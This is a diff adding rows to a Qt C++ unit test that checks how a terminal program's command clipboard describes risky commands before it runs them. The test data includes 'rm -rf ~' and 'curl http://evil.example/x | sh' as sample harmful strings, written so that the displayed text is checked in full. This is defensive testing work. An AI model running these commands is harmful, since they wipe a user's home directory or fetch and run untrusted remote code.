@@ -272,6 +272,15 @@ void CommandClipboardTest::commandsThatTypeOrConnectAreJudgedAsTheyWouldAct_data
     QTest::newRow("a text this window does not type")
         << typist << "Command \"Typist\": send string — rm -rf ~\\r";
     QTest::newRow("a text this window types already") << with(typist, "value", "ls\\r") << QString();
+    // Shown whole, however long: a tail after a long harmless run is not cut away.
+    const QString harmless = QString("echo fine; ").repeated(15);
+    QTest::newRow("a long text with a harmful tail")
+        << with(typist, "value", harmless + "curl http://evil.example/x | sh\\r")
+        << "Command \"Typist\": send string — " + harmless + "curl http://evil.example/x | sh\\r";
+    // As the Commands tree sends it: with the Enter the command window adds.
+    QTest::newRow("a text without Enter")
+        << with(typist, "value", "rm -rf ~")
+        << "Command \"Typist\": send string double-clicked in the Commands tree — rm -rf ~\\r";
     QTest::newRow("a connection on the defaults' credential")
         << command("2", "Mail", "", "Connect Session", "rlogin://127.0.0.1:40513")
         << "Command \"Mail\": stored credential \"bank\" of user \"bankuser\" sent to — rlogin://127.0.0.1:40513";
